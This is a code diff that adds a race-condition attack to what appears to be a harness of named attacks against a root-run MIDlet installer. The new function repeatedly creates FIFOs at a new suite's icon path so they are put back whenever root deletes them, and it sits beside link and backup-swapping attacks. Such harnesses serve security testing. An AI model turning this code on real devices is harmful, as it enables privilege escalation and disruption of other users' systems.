@@ -151,6 +151,22 @@ void plantInNewSuites(const Places& places, bool fifos)
     }
 }
 
+/// Keeps putting a FIFO at the name of the new suite's icon, again as soon as root removes it.
+void retakeIconNames(const Places& places)
+{
+    const auto start = std::chrono::steady_clock::now();
+    while (!isOver(start)) {
+        const int id = newIdOf(places);
+        if (id < 0)
+            continue;
+        const QByteArray icon = places.downloadApps[id < 20000 ? 0 : 1] +
+                                QByteArray("/MIDlet%1/Files/suiteicon.png")
+                                    .replace("%1", QByteArray::number(id).rightJustified(5, '0'));
+        for (int spin = 0; spin < 100000; ++spin)
+            ::mkfifo(icon, 0666);
+    }
+}
+
 /// Keeps swapping the backups of the index and the last identifier for links to the victim.
 void swapBackups(const Places& places)
 {
@@ -245,6 +261,7 @@ struct Attack {
 const Attack kAttacks[] = {
     {"LinksInNewSuites", [](const Places& places) { plantInNewSuites(places, false); }, true},
     {"FifosInNewSuites", [](const Places& places) { plantInNewSuites(places, true); }, true},
+    {"IconNamesRetaken", retakeIconNames, true},
     {"BackupsSwappedForLinks", swapBackups, true},
     {"RuntimesOwnFileAtBackups", linkOwnFileAtBackups, true, uqx::kJavaRuntimeUser},
     {"MarkersRenamed", renameMarkers, true},
